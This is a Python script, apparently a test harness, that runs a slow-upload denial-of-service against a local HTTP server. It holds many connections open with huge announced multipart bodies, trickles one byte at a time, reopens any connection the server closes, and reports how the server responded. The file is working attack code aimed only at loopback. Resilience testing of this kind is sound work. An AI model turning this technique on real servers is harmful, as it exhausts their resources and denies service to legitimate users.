"""Slow uploads against an HTTP server, held until the script is stopped (SIGTERM or SIGINT).

Usage: slow_uploads.py PORT PATH METHOD COUNT ADDRESSES [INTERVAL]
COUNT uploads from ADDRESSES loopback addresses (127.0.0.2 onwards), each announcing a 10 GB
multipart body and sending one byte of it every INTERVAL seconds (default 20). An upload that
the server answers or closes is opened again a second later, so that the attack keeps its
strength. Prints "ready" once every upload has sent its head; when stopped, prints how many
uploads were opened, how many the server ended and the statuses it answered with.
"""
import selectors
import signal
import socket
import sys
import time

HUGE = 10_000_000_000
BOUNDARY = "zvSlowBoundary"
REOPEN_AFTER = 1.0


def head(path, method, number):
    part = (f"--{BOUNDARY}\r\nContent-Disposition: form-data; name=\"file\"; filename=\"slow-{number}.bin\"\r\n"
            "Content-Type: application/octet-stream\r\n\r\n")
    return (f"{method} {path.replace('{n}', str(number))} HTTP/1.1\r\nHost: 127.0.0.1\r\n"
            f"Content-Type: multipart/form-data; boundary={BOUNDARY}\r\nContent-Length: {HUGE}\r\n\r\n"
            f"{part}x").encode()


def main():
    port, path, method = int(sys.argv[1]), sys.argv[2], sys.argv[3]
    count, addresses = int(sys.argv[4]), int(sys.argv[5])
    interval = float(sys.argv[6]) if len(sys.argv) > 6 else 20.0
    selector = selectors.DefaultSelector()
    opened = ended = 0
    answers = {}
    reopen = []  # (when, number)
    next_byte = {}

    def open_upload(number):
        nonlocal opened
        connection = socket.socket()
        connection.bind((f"127.0.0.{2 + number % addresses}", 0))
        try:
            connection.connect(("127.0.0.1", port))
            connection.sendall(head(path, method, number))
        except OSError:
            connection.close()
            reopen.append((time.monotonic() + REOPEN_AFTER, number))
            return
        connection.setblocking(False)
        selector.register(connection, selectors.EVENT_READ, number)
        next_byte[connection] = time.monotonic() + interval
        opened += 1

    def end(connection, number):
        nonlocal ended
        ended += 1
        selector.unregister(connection)
        next_byte.pop(connection, None)
        connection.close()
        reopen.append((time.monotonic() + REOPEN_AFTER, number))

    stopping = False

    def stop(*_):
        nonlocal stopping
        stopping = True

    signal.signal(signal.SIGTERM, stop)
    signal.signal(signal.SIGINT, stop)
    for number in range(count):
        open_upload(number)
    print("ready", flush=True)
    while not stopping:
        for key, _ in selector.select(timeout=0.2):
            connection, number = key.fileobj, key.data
            try:
                data = connection.recv(4096)
            except OSError:
                data = b""
            if data.startswith(b"HTTP/1."):
                status = data[9:12].decode("latin-1")
                answers[status] = answers.get(status, 0) + 1
            end(connection, number)
        now = time.monotonic()
        for connection, due in list(next_byte.items()):
            if due <= now:
                try:
                    connection.send(b"x")
                    next_byte[connection] = now + interval
                except OSError:
                    end(connection, selector.get_key(connection).data)
        due = [entry for entry in reopen if entry[0] <= now]
        reopen[:] = [entry for entry in reopen if entry[0] > now]
        for _, number in due:
            open_upload(number)
    summary = " ".join(f"{status}:{n}" for status, n in sorted(answers.items())) or "none"
    print(f"opened {opened} ended-by-server {ended} answers {summary}", flush=True)


if __name__ == "__main__":
    main()
